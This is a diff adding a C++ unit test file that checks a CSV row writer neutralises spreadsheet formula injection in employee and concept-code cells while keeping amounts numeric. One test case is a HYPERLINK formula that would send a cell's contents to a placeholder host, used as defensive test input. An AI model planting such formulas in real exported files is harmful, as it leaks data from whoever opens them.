@@ -1,0 +1,75 @@
+// The rows' CSV as a spreadsheet opens it: a text cell that a spreadsheet would take for a
+// formula is written as text (quoted, a single quote before it), amounts stay numbers, and
+// reading one leading single quote away from a quoted cell gives every text back.
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "csv_rows.h"
+#include "refhost/liquidation/output/row_output.h"
+
+namespace cuopr::refhost {
+namespace {
+
+class TextOutput : public RunOutput {
+public:
+  TextOutput() : RunOutput("memory") {}
+  void put_in_place() override {}
+  std::string text;
+
+protected:
+  void write_out(std::string_view bytes) override { text.append(bytes); }
+  void finish_writing() override {}
+};
+
+std::string csv_of(const std::string& employee, const std::string& concept_code, double amount) {
+  TextOutput out;
+  RowWriter writer(RowFormat::csv, out);
+  Loan loan;
+  loan.employee = employee;
+  loan.number = "L1";
+  writer.add(loan, {QueueRow{concept_code, amount}});
+  writer.finish();
+  out.finish();
+  return out.text.substr(out.text.find('\n') + 1);
+}
+
+TEST(CsvCells, TextsThatASpreadsheetTakesForAFormulaAreWrittenAsText) {
+  struct Case {
+    std::string employee, line;
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\",L1,CAP,12.5\n"},
+      {"=1+1", "\"'=1+1\",L1,CAP,12.5\n"},
+      {"+41", "\"'+41\",L1,CAP,12.5\n"},
+      {"-2+3", "\"'-2+3\",L1,CAP,12.5\n"},
+      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\",L1,CAP,12.5\n"},
+      {"\tE1", "\"'\tE1\",L1,CAP,12.5\n"},
+      {"\rE1", "\"'\rE1\",L1,CAP,12.5\n"},
+      {"'E1", "\"''E1\",L1,CAP,12.5\n"},  // so that "'=1" and "=1" stay apart
+      {"'=1", "\"''=1\",L1,CAP,12.5\n"},
+      {"E=1", "E=1,L1,CAP,12.5\n"},  // only the first character counts
+      {"E-1", "E-1,L1,CAP,12.5\n"},
+      {"O'Brien", "O'Brien,L1,CAP,12.5\n"},
+      {"E1 ", "\"E1 \",L1,CAP,12.5\n"},
+      {"", ",L1,CAP,12.5\n"},
+  };
+  for (const auto& c : cases) {
+    const std::string line = csv_of(c.employee, "CAP", 12.5);
+    EXPECT_EQ(line, c.line) << c.employee;
+    const auto fields = testing::csv_fields(line.substr(0, line.size() - 1));
+    ASSERT_EQ(fields.size(), 4u) << line;
+    EXPECT_EQ(fields[0], c.employee) << line;
+  }
+}
+
+TEST(CsvCells, ConceptCodesAreTextCellsAndAmountsStayNumbers) {
+  EXPECT_EQ(csv_of("E1", "-CAP", 12.5), "E1,L1,\"'-CAP\",12.5\n");
+  EXPECT_EQ(csv_of("E1", "CAP", -12.5), "E1,L1,CAP,-12.5\n");
+  EXPECT_EQ(csv_of("E1", "CAP", -0.01), "E1,L1,CAP,-0.01\n");
+}
+
+}  // namespace
+}  // namespace cuopr::refhost
